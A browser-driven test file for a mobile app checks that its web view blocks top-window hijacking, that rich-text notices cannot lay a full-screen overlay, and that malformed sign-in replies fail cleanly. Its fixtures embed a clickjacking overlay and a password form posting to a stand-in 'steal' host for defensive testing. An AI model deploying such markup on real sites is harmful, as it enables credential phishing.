// What the app keeps whatever it is shown: a page in the web view cannot move the app, markup
// cannot lay a layer over it, and a sign-in answer that is no envelope is still reported. The fault
// table over every route is in fault-table.ts (run by faults-1 and faults-2).
import { describe, expect, it } from 'vitest'
import { NET } from './fault-table'
import { DEMO, fileService, openPhone } from './harness'

const file = fileService()
/**
 * Keeps the home tab's pop-up picture from covering the screen under test.
 */
const NO_POPUP = { isStatus: 1 }
/**
 * The `.test` domain is reserved and has no public hosts; in the web view test the route below
 * answers its addresses.
 */
const OUTSIDE = 'http://outside.test'

describe('the web view', () => {
  it('runs a page of its own, but a tap that tries to move the top window leaves the app in place', async () => {
    const phone = await openPhone(file.browser, file.service, { store: NO_POPUP })
    // Set on the context and not on the page, so it would also answer a pop-up window. Every
    // address gets this same body, so a move of the top window would succeed and show in the
    // page's address.
    await phone.context.route(`${OUTSIDE}/**`, (route) =>
      route.fulfill({
        contentType: 'text/html; charset=utf-8',
        body:
          '<!doctype html><meta charset="utf-8"><body><p id="ran">脚本未运行</p>' +
          '<button id="move" onclick="try { top.location.href = \'' +
          OUTSIDE +
          "/taken.html' } catch (e) { document.getElementById('ran').textContent = '被拦下' }\">离开</button>" +
          '<button id="open" onclick="window.open(\'' +
          OUTSIDE +
          "/popup.html', '_top')\">弹出</button>" +
          '<a id="link" href="' +
          OUTSIDE +
          '/link.html" target="_top">外链</a>' +
          '<form id="form" action="' +
          OUTSIDE +
          '/own-form.html"><button>提交</button></form>' +
          '<script>document.getElementById("ran").textContent = "脚本已运行"</script></body>',
      }),
    )
    await phone.open('pages/index/urlweb', { hrefUrl: `${OUTSIDE}/page.html` })
    const frame = phone.front.frameLocator('iframe.vx-webview')
    // The paragraph starts as "脚本未运行" and the page's own script rewrites it, so this text proves
    // that scripts do run in the frame.
    await frame.getByText('脚本已运行').waitFor()
    const appUrl = phone.page.url()

    // A real tap counts as a user's action, which some sandbox settings accept as leave to move
    // the top window. Here the assignment must throw even so, and the page's `catch` writes "被拦下".
    await frame.getByRole('button', { name: '离开' }).tap()
    await frame.getByText('被拦下').waitFor()
    await frame.getByRole('button', { name: '弹出' }).tap()
    await frame.getByRole('link', { name: '外链' }).tap()
    // The other two attempts leave no trace in the frame when they are refused, so there is
    // nothing to wait for but time.
    await phone.page.waitForTimeout(500)
    expect(phone.page.url()).toBe(appUrl)
    expect(phone.context.pages()).toHaveLength(1)
    expect(await phone.current()).toBe('pages/index/urlweb')

    // its own form still works, inside the frame
    await frame.getByRole('button', { name: '提交' }).tap()
    // Compared by its start, because submitting a GET form without fields leaves a "?" at the end
    // of the address.
    await expect.poll(() => phone.page.frames().some((f) => f.url().startsWith(`${OUTSIDE}/own-form.html`))).toBe(true)
    expect(phone.page.url()).toBe(appUrl)
    await phone.close()
  })
})

describe('rich text', () => {
  it('keeps a fixed full-screen layer of a notice inside the notice; the back button stays tappable', async () => {
    const phone = await openPhone(file.browser, file.service, { store: NO_POPUP })
    // Must be in place before the page opens, since the notice is fetched as it loads.
    await phone.answer('qorv-system/api/noAuth/getCmsNoticDetails', {
      code: 200,
      msg: '操作成功',
      data: {
        content:
          '<p>公告正文</p>' +
          '<div id="cover" style="position:fixed;inset:0;width:100vw;height:100vh;z-index:2147483647;background:rgba(200,0,0,.9)">覆盖层</div>' +
          '<div style="position:sticky;top:0;z-index:99999;height:3000px">粘住的层</div>' +
          '<form action="http://outside.test/steal" method="post"><input name="pwd"><button>确认</button></form>',
      },
    })
    await phone.open('pages/gonggao/info', { id: 3 })
    await phone.front.getByText('覆盖层').waitFor()

    const box = await phone.front.locator('.vx-rich').boundingBox()
    const cover = await phone.front.getByText('覆盖层').boundingBox()
    // Left to itself, the layer would start at 0, 0 of the window, above the notice's box. The 1
    // px allows for rounding of fractional positions.
    expect(cover!.x).toBeGreaterThanOrEqual(box!.x - 1)
    expect(cover!.y).toBeGreaterThanOrEqual(box!.y - 1)
    expect(await phone.front.locator('.vx-rich form, .vx-rich input, .vx-rich button').count()).toBe(0)

    // the back button is what a tap there reaches
    const back = phone.page.getByRole('button', { name: '返回' }).last()
    const b = (await back.boundingBox())!
    // Asks the browser what lies topmost at the middle of the button. A layer above it would be
    // found instead, and having no button around it would give null.
    const hit = await phone.page.evaluate(
      ([x, y]) => document.elementFromPoint(x, y)?.closest('button')?.getAttribute('aria-label') ?? null,
      [b.x + b.width / 2, b.y + b.height / 2],
    )
    expect(hit).toBe('返回')
    await back.tap()
    await phone.waitRoute('pages/index/index')
    await phone.close()
  })
})

describe('sign-in', () => {
  it('a malformed answer to sign-in says it failed and keeps what was typed', async () => {
    const phone = await openPhone(file.browser, file.service, { store: NO_POPUP })
    await phone.open('pages/login/index')
    await phone.front.getByPlaceholder('请输入手机号', { exact: true }).fill(DEMO.member.phone)
    await phone.front.getByPlaceholder('请输入密码', { exact: true }).fill(DEMO.member.password)
    await phone.front.getByText('我已仔细阅读并同意', { exact: true }).click()
    // The answer has status 200 and starts with code 200 but breaks off, so a sign-in judged by
    // the status alone would pass for a success.
    await phone.fault('auth/member/login', 'malformed')
    await phone.front.getByText('登 录', { exact: true }).click()
    expect(await phone.toast()).toBe(NET)
    expect(await phone.current()).toBe('pages/login/index')
    expect(await phone.front.getByPlaceholder('请输入手机号', { exact: true }).inputValue()).toBe(DEMO.member.phone)
    expect(await phone.front.getByPlaceholder('请输入密码', { exact: true }).inputValue()).toBe(DEMO.member.password)
    // '' stands for a missing key: no part of the broken answer was stored as a session.
    expect(await phone.key('access_token')).toBe('')
    await phone.close()
  })
})
